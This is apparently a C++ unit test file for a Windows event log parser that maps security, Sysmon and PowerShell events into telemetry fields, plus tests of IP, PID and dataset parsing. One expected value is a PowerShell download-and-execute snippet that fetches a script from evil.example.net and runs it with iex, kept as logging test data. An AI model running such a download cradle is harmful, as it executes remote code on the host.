#include "winevents/mapping.h"

#include <gtest/gtest.h>

#include "base/time.h"
#include "platform/console_text.h"
#include "telemetry/stamp.h"
#include "winevents/testdata.h"

namespace tarn::winevents {
namespace {

using telemetry::StringList;
using telemetry::Value;
using winevents::testing::Fixture;

// Uses EXPECT because ASSERT returns without a value and so works only in void functions. A wrong
// count is recorded and the test goes on, with an empty Event if there was none and the first one
// if there were several.
Event only(const std::string& bytes) {
  std::vector<Event> events = ParseEvents(bytes);
  EXPECT_EQ(events.size(), 1u);
  return events.empty() ? Event{} : events[0];
}

// Makes a value readable in failure messages. It is wrapped in a one-field document because Encode
// belongs to Doc, and a null pointer or a failed encoding becomes a marker text, so a failing
// check can print whatever it got.
std::string show(const Value* v) {
  if (v == nullptr) return "<absent>";
  auto text = telemetry::Doc(telemetry::Object{{"v", *v}}).Encode();
  return text ? *text : "<unencodable>";
}

TEST(ToDoc, MapsTheFixtures) {
  // A default-constructed Value reports IsAbsent(), which sets a missing field apart from a zero
  // or empty one: the 4625 rows expect process.pid to be 0 but source.port not to be there.
  const Value absent;
  struct Row {
    const char* fixture;
    const char* field;
    Value want;  // absent: the field must not be there
  };
  const Row rows[] = {
      // 4624 logons: types 2, 3 and 10.
      {"4624_type2.xml", "event.dataset", "tarn.windows.security"},
      {"4624_type2.xml", "event.kind", "event"},
      {"4624_type2.xml", "@timestamp", "2024-05-01T10:00:00.1234567Z"},
      {"4624_type2.xml", "event.code", "4624"},
      {"4624_type2.xml", "event.provider", "Microsoft-Windows-Security-Auditing"},
      {"4624_type2.xml", "log.level", "information"},
      {"4624_type2.xml", "event.category", StringList{"authentication"}},
      {"4624_type2.xml", "event.outcome", "success"},
      {"4624_type2.xml", "event.type", absent},
      {"4624_type2.xml", "winlog.logon.type", "2"},
      {"4624_type2.xml", "winlog.logon.id", "0x8dcdc"},
      {"4624_type2.xml", "winlog.process.pid", 780},
      {"4624_type2.xml", "winlog.record_id", "1001"},
      {"4624_type2.xml", "winlog.provider_guid", "54849625-5478-4994-a5ba-3e3b0328c30d"},
      {"4624_type2.xml", "winlog.event_data.LogonProcessName", "User32"},  // trimmed
      {"4624_type2.xml", "winlog.event_data.TransmittedServices", "-"},
      {"4624_type2.xml", "source.ip", "127.0.0.1"},
      {"4624_type2.xml", "source.port", absent},
      {"4624_type2.xml", "user.name", "WS01$"},
      {"4624_type2.xml", "user.domain", "CORP"},
      {"4624_type2.xml", "user.id", "S-1-5-18"},
      {"4624_type2.xml", "user.target.name", "alice"},
      {"4624_type2.xml", "user.target.id", "S-1-5-21-1111111111-2222222222-3333333333-1104"},
      {"4624_type2.xml", "related.user", StringList{"WS01$", "alice"}},
      {"4624_type2.xml", "process.executable", "C:\\Windows\\System32\\svchost.exe"},
      {"4624_type2.xml", "process.name", "svchost.exe"},
      {"4624_type2.xml", "process.pid", 728},
      {"4624_type3.xml", "winlog.logon.type", "3"},
      {"4624_type3.xml", "source.ip", "10.1.2.3"},
      {"4624_type3.xml", "source.port", 51234},
      {"4624_type3.xml", "related.ip", StringList{"10.1.2.3"}},
      {"4624_type10.xml", "winlog.logon.type", "10"},
      {"4624_type10.xml", "source.ip", "2001:db8::1"},
      {"4624_type10.xml", "source.port", 3389},
      // 4625: "-" is no address.
      {"4625.xml", "event.outcome", "failure"},
      {"4625.xml", "event.category", StringList{"authentication"}},
      {"4625.xml", "source.ip", absent},
      {"4625.xml", "related.ip", absent},
      {"4625.xml", "source.port", absent},
      {"4625.xml", "user.name", absent},
      {"4625.xml", "related.user", StringList{"bob"}},
      {"4625.xml", "process.pid", 0},
      {"4625.xml", "process.executable", absent},
      {"4625.xml", "@timestamp", "2024-05-01T10:00:01.5Z"},
      // 4688: hexadecimal pids, the parent by name, nine fraction digits.
      {"4688.xml", "process.pid", 6700},
      {"4688.xml", "process.parent.pid", 4},
      {"4688.xml", "process.executable", "C:\\Windows\\System32\\cmd.exe"},
      {"4688.xml", "process.name", "cmd.exe"},
      {"4688.xml", "process.parent.executable", "C:\\Windows\\explorer.exe"},
      {"4688.xml", "process.parent.name", "explorer.exe"},
      {"4688.xml", "process.command_line", "cmd.exe /c \"whoami & hostname\""},
      {"4688.xml", "event.category", StringList{"process"}},
      {"4688.xml", "event.type", StringList{"start"}},
      {"4688.xml", "event.outcome", absent},
      {"4688.xml", "user.target.name", absent},
      {"4688.xml", "related.user", StringList{"alice"}},
      {"4688.xml", "@timestamp", "2024-05-01T10:00:02.123456789Z"},
      // Account changes.
      {"4720.xml", "user.target.name", "svc_backup"},
      {"4720.xml", "user.target.domain", "WS01"},
      {"4720.xml", "user.name", "Administrator"},
      {"4720.xml", "winlog.event_data.SamAccountName", "svc_backup"},
      {"4720.xml", "winlog.logon.id", "0x5a1b2"},
      {"4720.xml", "related.user", StringList{"Administrator", "svc_backup"}},
      {"4720.xml", "event.category", absent},
      {"4722.xml", "event.code", "4722"},
      {"4722.xml", "user.target.name", "svc_backup"},
      {"4726.xml", "winlog.event_data.PrivilegeList", "-"},
      {"4738.xml", "winlog.event_data.PasswordLastSet", "%%1794"},
      // 7045 service installation.
      {"7045.xml", "event.dataset", "tarn.windows.system"},
      {"7045.xml", "service.name", "Updater Service"},
      {"7045.xml", "user.name", "LocalSystem"},
      {"7045.xml", "winlog.user.identifier", "S-1-5-21-1111111111-2222222222-3333333333-500"},
      {"7045.xml", "log.level", "information"},
      // Sysmon 1, 3 and 22.
      {"sysmon1.xml", "event.dataset", "tarn.windows.sysmon"},
      {"sysmon1.xml", "event.category", StringList{"process"}},
      {"sysmon1.xml", "event.type", StringList{"start"}},
      {"sysmon1.xml", "process.pid", 1234},
      {"sysmon1.xml", "process.parent.pid", 567},
      {"sysmon1.xml", "process.entity_id", "{a1b2c3d4-0001-6630-0a00-000000000a00}"},
      {"sysmon1.xml", "process.parent.entity_id", "{a1b2c3d4-0002-6630-0900-000000000a00}"},
      {"sysmon1.xml", "process.parent.command_line", "C:\\Windows\\Explorer.EXE"},
      {"sysmon1.xml", "process.working_directory", "C:\\Users\\alice\\"},
      {"sysmon1.xml", "process.pe.original_file_name", "PowerShell.EXE"},
      {"sysmon1.xml", "process.pe.product", "Microsoft® Windows® Operating System"},
      {"sysmon1.xml", "process.pe.company", "Microsoft Corporation"},
      {"sysmon1.xml", "process.pe.description", "Windows PowerShell"},
      {"sysmon1.xml", "process.pe.file_version", "10.0.19041.546 (WinBuild.160101.0800)"},
      {"sysmon1.xml", "process.hash.sha1", "ab12"},
      {"sysmon1.xml", "process.hash.md5", "cd34"},
      {"sysmon1.xml", "process.pe.imphash", "ef56"},
      {"sysmon1.xml", "related.hash", StringList{"ab12", "cd34", "ef56"}},
      {"sysmon1.xml", "user.domain", "CORP"},
      {"sysmon1.xml", "user.name", "alice"},
      {"sysmon1.xml", "related.user", StringList{"alice"}},
      {"sysmon1.xml", "winlog.logon.id", "0x8dcdc"},
      {"sysmon3.xml", "event.category", absent},
      {"sysmon3.xml", "source.ip", "192.168.10.5"},
      {"sysmon3.xml", "source.port", 50123},
      {"sysmon3.xml", "destination.ip", "fe80::1:0:0:1"},
      {"sysmon3.xml", "destination.port", 443},
      {"sysmon3.xml", "destination.domain", "evil.example.net"},
      {"sysmon3.xml", "network.transport", "tcp"},
      {"sysmon3.xml", "network.direction", "egress"},
      {"sysmon3.xml", "related.ip", StringList{"192.168.10.5", "fe80::1:0:0:1"}},
      {"sysmon22.xml", "dns.question.name", "evil.example.net"},
      {"sysmon22.xml", "@timestamp", "2024-05-01T10:07:02Z"},
      // PowerShell 4104 keeps the script's line feeds.
      {"ps4104.xml", "event.dataset", "tarn.windows.powershell"},
      {"ps4104.xml", "log.level", "verbose"},
      {"ps4104.xml", "powershell.file.script_block_text",
       "$c = New-Object Net.WebClient\n$s = $c.DownloadString('http://evil.example.net/a.ps1')\n"
       "if ($s.Length -gt 0) { iex $s }"},
      {"ps4104.xml", "winlog.event_data.Path", absent},
      // RenderingInfo does not leak into the fields.
      {"rendering.xml", "winlog.channel", "System"},
      {"rendering.xml", "log.level", "information"},
      {"rendering.xml", "winlog.keywords", "0x8080000000000000"},
      {"rendering.xml", "winlog.event_data.param1", "Windows Update"},
      // UserData leaves are event data.
      {"userdata_1102.xml", "winlog.event_data.SubjectUserName", "Administrator"},
      {"userdata_1102.xml", "user.name", "Administrator"},
      {"userdata_1102.xml", "user.domain", "WS01"},
      {"userdata_1102.xml", "winlog.logon.id", "0x5a1b2"},
      // Unnamed values: empty ones count in the numbering and the joined text.
      {"classic.xml", "event.dataset", "tarn.windows.application"},
      {"classic.xml", "winlog.event_data.Data", "master\n\nspaced"},
      {"classic.xml", "winlog.event_data.param1", "master"},
      {"classic.xml", "winlog.event_data.param2", absent},
      {"classic.xml", "winlog.event_data.param3", "spaced"},
      {"classic.xml", "winlog.process.pid", 0},
      // Non-ASCII text.
      {"nonascii_utf8.xml", "user.target.name", "jürgen"},
      {"nonascii_utf8.xml", "related.user", StringList{"WS01$", "jürgen"}},
  };
  // With the epoch as the current time, a timestamp that failed to parse would read 1970 and match
  // none of the rows.
  const auto now = std::chrono::system_clock::time_point{};
  for (const Row& r : rows) {
    SCOPED_TRACE(std::string(r.fixture) + " " + r.field);
    // The fixture is parsed again for each row, so rows can be added or moved without affecting
    // one another.
    std::string bytes = Fixture(r.fixture);
    // Fixture returns an empty string for a file it cannot read. Stopping here shows that cause
    // instead of a puzzling missing field.
    ASSERT_FALSE(bytes.empty());
    telemetry::Doc d = ToDoc("device-1", only(bytes), now);
    const Value* got = d.Get(r.field);
    if (r.want.IsAbsent()) {
      EXPECT_EQ(got, nullptr) << show(got);
    } else {
      // This has to be ASSERT because the next line dereferences got. The first missing field
      // therefore ends the test and leaves later rows unchecked.
      ASSERT_NE(got, nullptr);
      EXPECT_EQ(*got, r.want) << show(got);
    }
  }
}

TEST(ToDoc, EventIDIsStableForARecordAndChangesAfterAClear) {
  Event e = only(Fixture("4624_type2.xml"));
  telemetry::Doc a = ToDoc("device-1", e), b = ToDoc("device-1", e);
  EXPECT_EQ(a.String("event.id"), b.String("event.id"));
  // The ID is made from the device, "winlog:" plus the channel, and the record ID joined to the
  // creation time by @. None of these comes from the current time, so converting a record twice
  // gives the same ID.
  EXPECT_EQ(a.String("event.id"),
            telemetry::EventID("device-1", "winlog:Security", "1001@2024-05-01T10:00:00.1234567Z"));
  // Numbering restarts after a clear: the same record ID at a later time is another event.
  Event later = e;
  later.TimeCreated = "2024-06-01T08:00:00.0000000Z";
  EXPECT_NE(ToDoc("device-1", later).String("event.id"), a.String("event.id"));
  // Two devices can both have a record 1001, so the device has to take part in the ID.
  EXPECT_NE(ToDoc("device-2", e).String("event.id"), a.String("event.id"));
}

TEST(ToDoc, UnparsableTimeBecomesNowAndOriginalIsTheRawXML) {
  Event e = only(Fixture("7045.xml"));
  // Only the parsed field changes. Raw still holds the XML as it was read, and event.original has
  // to follow Raw.
  e.TimeCreated = "yesterday";
  // This is 1 March 2025 plus 10 hours. The expected text has no fraction because the seconds are
  // whole.
  const auto now = std::chrono::sys_days{std::chrono::year{2025} / 3 / 1} + std::chrono::hours(10);
  telemetry::Doc d = ToDoc("dev", e, now);
  EXPECT_EQ(d.String("@timestamp"), "2025-03-01T10:00:00Z");
  EXPECT_EQ(d.String("event.original"), e.Raw);
}

TEST(ToDoc, LevelTable) {
  struct Case {
    std::string level;
    const char* want;  // nullptr: no field
  };
  // The level is matched as exact text without trimming, so " 2" gets no field although "2" is
  // error. 0 and 4 both give information, and an unknown or empty level leaves the field out
  // instead of falling back to a default.
  const Case cases[] = {{"0", "information"}, {"1", "critical"},    {"2", "error"},
                        {"3", "warning"},     {"4", "information"}, {"5", "verbose"},
                        {"6", nullptr},       {"", nullptr},        {" 2", nullptr}};
  for (const Case& c : cases) {
    SCOPED_TRACE(c.level);
    Event e;
    e.Level = c.level;
    telemetry::Doc d = ToDoc("dev", e);
    if (c.want == nullptr) {
      EXPECT_EQ(d.Get("log.level"), nullptr);
    } else {
      EXPECT_EQ(d.String("log.level"), c.want);
    }
  }
}

TEST(MapECS, UserAndSubjectNamesAndNetworkDirection) {
  Event e;
  // Several sources compete here. User is split at the backslash into CORP and alice, but
  // SubjectUserName takes precedence for user.name, so domain and name come from different
  // entries. alice arrives through both User and TargetUserName and is listed once in
  // related.user. An address that does not parse stays out of destination.ip and related.ip alike,
  // and port 0 counts as no port.
  e.Data = {{"User", "CORP\\alice"}, {"SubjectUserName", "svc"},   {"TargetUserName", "alice"},
            {"Initiated", "false"},  {"DestAddress", "not-an-ip"}, {"DestPort", "0"}};
  telemetry::Doc d;
  mapECS(d, e);
  EXPECT_EQ(d.String("user.domain"), "CORP");
  EXPECT_EQ(d.String("user.name"), "svc");
  EXPECT_EQ(*d.Get("related.user"), Value(StringList{"alice", "svc"}));
  // Initiated set to false means that the other end opened the connection, hence ingress.
  EXPECT_EQ(d.String("network.direction"), "ingress");
  EXPECT_EQ(d.Get("destination.ip"), nullptr);
  EXPECT_EQ(d.Get("destination.port"), nullptr);
  EXPECT_EQ(d.Get("related.ip"), nullptr);
}

TEST(MapECS, ProcessIdWithoutNewProcessIdIsThePid) {
  Event e;
  // A dash counts as no value, so NewProcessId is passed over, ProcessId (0x10, or 16) is the
  // process itself and no parent is set. When NewProcessId holds a value, as for event 4688,
  // ProcessId is the parent instead. The hash list is split at commas: "junk" has no = and is
  // skipped, and AbCd is lowered to abcd.
  e.Data = {{"NewProcessId", "-"}, {"ProcessId", "0x10"}, {"Hash", "sha256=AbCd,junk"}};
  telemetry::Doc d;
  mapECS(d, e);
  EXPECT_EQ(*d.Get("process.pid"), Value(16));
  EXPECT_EQ(d.Get("process.parent.pid"), nullptr);
  EXPECT_EQ(d.String("process.hash.sha256"), "abcd");
}

TEST(DatasetFor, TableAndFallback) {
  struct Case {
    std::string_view channel, want;
  };
  // Table entries give the whole dataset name, which is how the Linux Sysmon channel gets a
  // tarn.linux prefix. The fallback appends the channel to "tarn.windows." in lower case, turns
  // each run of characters other than ASCII letters and digits into one underscore and drops
  // underscores at the ends, so "--Odd__Name!!" becomes odd_name. In "Grüße" the two non-ASCII
  // letters form a single run, giving gr_e. An empty channel leaves the bare prefix.
  const Case cases[] = {
      {"Security", "tarn.windows.security"},
      {"PowerShellCore/Operational", "tarn.windows.powershell"},
      {"Windows PowerShell", "tarn.windows.powershell_classic"},
      {"Linux-Sysmon/Operational", "tarn.linux.sysmon"},
      {"DNS Server", "tarn.windows.dns_server"},
      {"Foo Bar/Admin", "tarn.windows.foo_bar_admin"},
      {"Microsoft-Windows-DNS-Client/Operational",
       "tarn.windows.microsoft_windows_dns_client_operational"},
      {"security", "tarn.windows.security"},
      {"--Odd__Name!!", "tarn.windows.odd_name"},
      {"Grüße", "tarn.windows.gr_e"},
      {"", "tarn.windows."},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.channel);
    EXPECT_EQ(datasetFor(c.channel), c.want);
  }
}

TEST(ParsePID, DecimalAndHex) {
  struct Case {
    std::string_view in;
    // An optional is needed because 0 is a valid result and cannot also mean failure.
    std::optional<int64_t> want;
  };
  // 0x1a2c is 4096 + 2560 + 32 + 12 = 6700. The whole text has to be a number, so "12a" is refused
  // and not read as 12, and a prefix or sign without digits is refused too. The twenty-digit value
  // does not fit in int64_t and gives no result instead of being clamped.
  const Case cases[] = {{"0x1a2c", 6700},
                        {"0X1A2C", 6700},
                        {"1234", 1234},
                        {"0", 0},
                        {"-5", -5},
                        {"", std::nullopt},
                        {"0x", std::nullopt},
                        {"-", std::nullopt},
                        {"12a", std::nullopt},
                        {"0xzz", std::nullopt},
                        {"99999999999999999999", std::nullopt}};
  for (const Case& c : cases) {
    SCOPED_TRACE(c.in);
    EXPECT_EQ(parsePID(c.in), c.want);
  }
}

// An address comes back in one normal form, so that different spellings of it compare equal, and
// an empty string means the text is no address. That is how a "-" in an event leads to a missing
// source.ip.
TEST(ValidIP, FormatsLikeRfc5952) {
  struct Case {
    std::string_view in, want;
  };
  const Case cases[] = {
      {"10.1.2.3", "10.1.2.3"},
      {"::ffff:10.1.2.3", "10.1.2.3"},
      {"::FFFF:10.1.2.3", "10.1.2.3"},
      {"::ffff:a01:203", ""},  // the prefix goes first, leaving no address
      {"0:0:0:0:0:ffff:a01:203", "10.1.2.3"},
      {"2001:0DB8:0000:0000:0000:0000:0000:0001", "2001:db8::1"},
      {"2001:db8:0:0:1:0:0:1", "2001:db8::1:0:0:1"},
      {"2001:db8:0:1:1:1:1:1", "2001:db8:0:1:1:1:1:1"},
      {"::", "::"},
      {"::1", "::1"},
      {"1::", "1::"},
      {"fe80::1:2", "fe80::1:2"},
      {"0:0:1:0:0:0:1:0", "0:0:1::1:0"},
      {"::192.168.0.1", "::c0a8:1"},
      {"-", ""},
      {"", ""},
      {"host.example", ""},
      {"256.1.1.1", ""},
      {"01.2.3.4", ""},
      {"1.2.3", ""},
      {"1.2.3.4.5", ""},
      {"fe80::1%eth0", ""},
      {"1:2:3:4:5:6:7:8:9", ""},
      {"1::2::3", ""},
      {"12345::", ""},
      {"1:2:3:4:5:6:7:8::", ""},
      {":1:2", ""},
      {"1:", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.in);
    EXPECT_EQ(validIP(c.in), c.want);
  }
}

TEST(FirstValue, SkipsEmptyAndDash) {
  DataMap data = {{"A", "  "}, {"B", "-"}, {"C", " x "}, {"D", "y"}};
  // Names are tried in the order of the list, not of the map. Z is missing, A is blank after
  // trimming and B is a dash, so C is taken, trimmed to "x", and D is never reached. When no name
  // gives a usable value the result is empty.
  EXPECT_EQ(firstValue(data, {"Z", "A", "B", "C", "D"}), "x");
  EXPECT_EQ(firstValue(data, {"A", "B"}), "");
}

TEST(ToDoc, DecodesCodePage850UnderWindows) {
  // wevtutil writes the console's code page; the tool-text decoding makes it UTF-8 before
  // parsing. Only the Windows build knows code page 850.
  std::string text = platform::ToolTextToUtf8(Fixture("nonascii_cp850.xml"));
  telemetry::Doc d = ToDoc("dev", only(text));
#ifdef _WIN32
  EXPECT_EQ(d.String("user.target.name"), "jürgen");
#else
  // In code page 850 ü is the byte 0x81, which is not valid UTF-8 by itself. Elsewhere it becomes
  // U+FFFD, the three bytes EF BF BD, so the event still parses and one letter is lost.
  EXPECT_EQ(d.String("user.target.name"), "j\xEF\xBF\xBDrgen");
#endif
}

}  // namespace
}  // namespace tarn::winevents
